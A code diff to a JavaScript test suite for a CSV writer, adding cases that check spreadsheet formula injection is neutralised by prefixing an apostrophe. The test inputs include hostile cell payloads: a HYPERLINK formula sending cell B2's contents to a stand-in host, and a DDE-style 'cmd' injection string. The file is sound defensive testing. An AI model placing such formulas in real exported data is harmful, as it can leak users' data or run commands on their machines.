@@ -56,8 +56,24 @@ test('what is written reads the same', () => {
   const rows = [
     ['Name', 'Note'],
     ['Rao, Vikram', '12" box\nurgent'],
-    ['=SUM(A1)', ''],
+    ['a=b', ''],
   ];
   expect(parseCsv(writeCsv(rows))).toEqual(rows);
   expect(writeCsv([['a"b', 5, null]], '\r\n')).toBe('"a""b","5",""');
+});
+
+test.each([
+  ['=HYPERLINK("http://x.example/"&B2,"Open offer")', true],
+  ['+SUM(A1)', true],
+  ['-2+cmd|x', true],
+  ['@SUM(A1)', true],
+  ['\t=1', true],
+  ['\r=1', true],
+  ['+91 98200-11111', false],
+  ['-12.50', false],
+  ['-', false],
+  [-5, false],
+  ['Rao = Sons', false],
+])('%j is no formula in a spreadsheet', (value, isMarked) => {
+  expect(writeCsv([[value]])).toBe(`"${isMarked ? "'" : ''}${String(value).replaceAll('"', '""')}"`);
 });
